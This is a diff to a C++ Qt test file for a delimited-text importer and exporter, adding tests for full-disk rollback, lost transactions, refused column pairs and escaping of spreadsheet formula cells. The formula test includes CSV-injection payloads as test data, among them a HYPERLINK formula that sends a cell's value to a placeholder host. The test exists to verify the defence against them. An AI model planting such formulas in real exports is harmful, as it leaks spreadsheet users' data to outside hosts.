@@ -2,7 +2,9 @@
 #include "importfixture.h"
 
 #include "../support/fakeclock.h"
+#include "../support/fulldiskvfs.h"
 #include "data/passwordvault.h"
+#include "data/rowappender.h"
 #include "exchange/delimitedimport.h"
 #include "exchange/delimitedreader.h"
 #include "exchange/delimitedtext.h"
@@ -55,8 +57,7 @@ class TestDelimitedImport : public QObject
     {
         DelimitedImportInput input;
         input.kind = kind;
-        input.table.header = header;
-        input.table.rows = rows;
+        input.table = DelimitedTable::fromRows(header, rows);
         input.destFieldNames = destinations;
         input.sourceFieldNames = sources.isEmpty() ? destinations : sources;
         input.unpairedSources = unpaired;
@@ -356,8 +357,7 @@ private slots:
         QCOMPARE(away.check(m_db.db).finding, PasswordVault::Finding::KeyMissing);
         DelimitedImportInput input;
         input.kind = ImportKind::Passwords;
-        input.table.header = {"Title"};
-        input.table.rows = {{"Bank"}};
+        input.table = DelimitedTable::fromRows({"Title"}, {{"Bank"}});
         input.sourceFieldNames = input.destFieldNames = {"Title"};
         DelimitedImporter importer(m_clock, away, [] { return QStringLiteral("key missing"); });
         const ImportStart start = importer.prepare(m_db.db, input);
@@ -455,14 +455,147 @@ private slots:
                              "BEGIN INSERT INTO Child VALUES (99); END"));
         DelimitedImportInput input;
         input.kind = ImportKind::Notes;
-        input.table.header = {"Title"};
-        input.table.rows = {{"first"}, {"second"}, {"last"}};
+        input.table = DelimitedTable::fromRows({"Title"}, {{"first"}, {"second"}, {"last"}});
         input.sourceFieldNames = input.destFieldNames = {"Title"};
         bool landed = true;
         const RecordedProgress progress = run(input, US, &landed);
         QVERIFY(!landed);
         QCOMPARE(progress.rows.size(), 3);
         QCOMPARE(value("SELECT COUNT(*) FROM Notes").toInt(), 0);
+    }
+
+    // A disk that fills up midway ends the run as failed before anything more is written, and
+    // nothing of it stays, though SQLite rolled the transaction back by itself and the records
+    // after it would otherwise land one by one (the address book's through savepoints of their own).
+    void fullDiskLeavesNothing_data()
+    {
+        QTest::addColumn<int>("kind");
+        QTest::addColumn<QString>("table");
+        QTest::newRow("notes") << int(ImportKind::Notes) << "Notes";
+        QTest::newRow("address book") << int(ImportKind::AddressBook) << "AddressBook";
+    }
+    void fullDiskLeavesNothing()
+    {
+        QFETCH(int, kind);
+        QFETCH(QString, table);
+        FullDiskVfs disk;
+        const auto closeFirst = qScopeGuard([this] { m_db.db.close(); });
+        QVERIFY(m_db.db.open(m_db.dir.filePath(QStringLiteral("test.abx")), false).ok());
+        // A small page cache spills to the file during the run, as a large import's does.
+        QVERIFY(m_db.db.exec("PRAGMA cache_size = 8"));
+        QList<QStringList> records;
+        for (int i = 0; i < 2000; ++i)
+            records.append({QStringLiteral("Record %1").arg(i), QString(300, QLatin1Char('x'))});
+        DelimitedImportInput input;
+        input.kind = ImportKind(kind);
+        input.table = DelimitedTable::fromRows({"Title", "Description"}, records);
+        input.sourceFieldNames = input.destFieldNames = {"Title", "Description"};
+        DelimitedImporter importer(m_clock, m_vault, [] { return QString(); });
+        ImportStart start = importer.prepare(m_db.db, input);
+        QVERIFY(start.job);
+        RecordedProgress progress;
+        ImportRun run(m_db.db, *start.job, progress);
+        QVERIFY(run.begin());
+        disk.failAfter(40);
+        while (run.step(50)) {
+        }
+        QCOMPARE(disk.failures(), 1);
+        QCOMPARE(run.state(), ImportRun::State::Failed);
+        QCOMPARE(run.error(), QStringLiteral("The disk is full."));
+        QVERIFY(progress.rows.size() < records.size());
+        QVERIFY(!run.land());
+        QCOMPARE(value(QStringLiteral("SELECT COUNT(*) FROM %1").arg(table)).toInt(), 0);
+        QCOMPARE(value("PRAGMA integrity_check").toString(), QString("ok"));
+    }
+
+    // The one Transaction class: once SQLite has dropped the transaction, neither a write nor a
+    // savepoint may run on its own in autocommit.
+    void lostTransactionRefusesWrites()
+    {
+        Transaction outer(m_db.db);
+        QVERIFY(outer.isActive());
+        RowValues note;
+        note.setText("Type", "1").setText("Title", "inside");
+        QVERIFY(m_db.db.append("Notes", note));
+        // What SQLite does on a full disk: the whole transaction rolled back behind our back.
+        QSqlQuery rollback = m_db.db.query();
+        QVERIFY(rollback.exec("ROLLBACK"));
+        QCOMPARE(m_db.db.storageFault(), Database::StorageFault::TransactionLost);
+        QVERIFY(!m_db.db.append("Notes", note));
+        Transaction inner(m_db.db);
+        QVERIFY(!inner.isActive());
+        RowAppender appender(m_db.db, "Notes");
+        QVERIFY(!appender.append(note));
+        QVERIFY(!outer.commit());
+        QCOMPARE(value("SELECT COUNT(*) FROM Notes").toInt(), 0);
+        // The next transaction starts clean.
+        Transaction next(m_db.db);
+        QVERIFY(m_db.db.append("Notes", note));
+        QVERIFY(next.commit());
+        QCOMPARE(value("SELECT COUNT(*) FROM Notes").toInt(), 1);
+    }
+
+    // Text cells a spreadsheet would run go out with an apostrophe and come back without it.
+    void formulaCellsComeBack()
+    {
+        const QStringList titles{"=1+1", "=HYPERLINK(\"http://x.example/?\"&B2,\"open\")", "+49 30 1234", "-minus",
+                                 "@home", "\tTabbed", "'=quoted", "''=twice", "'plain", "plain", "a=b"};
+        for (const QString &title : titles) {
+            RowValues n;
+            n.setText("Type", "1").setText("Title", title);
+            QVERIFY(m_db.db.append("Notes", n));
+        }
+        TextExportWriter::Settings settings;
+        settings.format = ExportFormat::DelimitedText;
+        settings.target = m_db.dir.filePath(QStringLiteral("formulas.csv"));
+        ExportSelection selection;
+        selection.page = MainPage::Notes;
+        TextExportWriter writer(m_db.db, &m_vault, selection, settings);
+        QVERIFY(writer.run());
+        QFile file(settings.target);
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        const QByteArray bytes = file.readAll();
+        for (const char *cell : {"\"'=1+1\"", "\"'+49 30 1234\"", "\"'-minus\"", "\"'@home\"", "\"'\tTabbed\"",
+                                 "\"''=quoted\"", "\"'''=twice\"", "\"'plain\"", "\"a=b\""})
+            QVERIFY2(bytes.contains(cell), cell);
+
+        DelimitedTable table;
+        QCOMPARE(readDelimitedFile(settings.target, QLatin1Char(','), &table), DelimitedReadStatus::Done);
+        QStringList read;
+        for (int r = 0; r < table.rowCount(); ++r)
+            read.append(table.cell(r, int(table.header.indexOf("Title"))));
+        QStringList expected = titles;
+        read.sort();
+        expected.sort();
+        QCOMPARE(read, expected);
+
+        QVERIFY(m_db.db.exec("DELETE FROM Notes"));
+        DelimitedImportInput input;
+        input.kind = ImportKind::Notes;
+        input.table = table;
+        input.sourceFieldNames = input.destFieldNames = {"Title"};
+        run(input, US);
+        QStringList stored;
+        for (const QVariantList &row : rows("SELECT Title FROM Notes"))
+            stored.append(row.at(0).toString());
+        stored.sort();
+        QCOMPARE(stored, expected);
+    }
+
+    // A pair whose source is no column of the table (names of an earlier preview) is refused
+    // rather than storing every record without its value.
+    void pairWithoutAColumnIsRefused()
+    {
+        DelimitedImportInput input;
+        input.kind = ImportKind::AddressBook;
+        input.table = DelimitedTable::fromRows({"Name", "Email"}, {{"Ann", "ann@example.org"}});
+        input.sourceFieldNames = {"Name;Email"};
+        input.destFieldNames = {"Title"};
+        DelimitedImporter importer(m_clock, m_vault, [] { return QString(); });
+        const ImportStart start = importer.prepare(m_db.db, input);
+        QCOMPARE(start.status, ImportStart::Status::Refused);
+        QVERIFY2(start.message.contains("Name;Email"), qPrintable(start.message));
+        QCOMPARE(value("SELECT COUNT(*) FROM AddressBook").toInt(), 0);
     }
 
     // What the export writes comes back through the import.
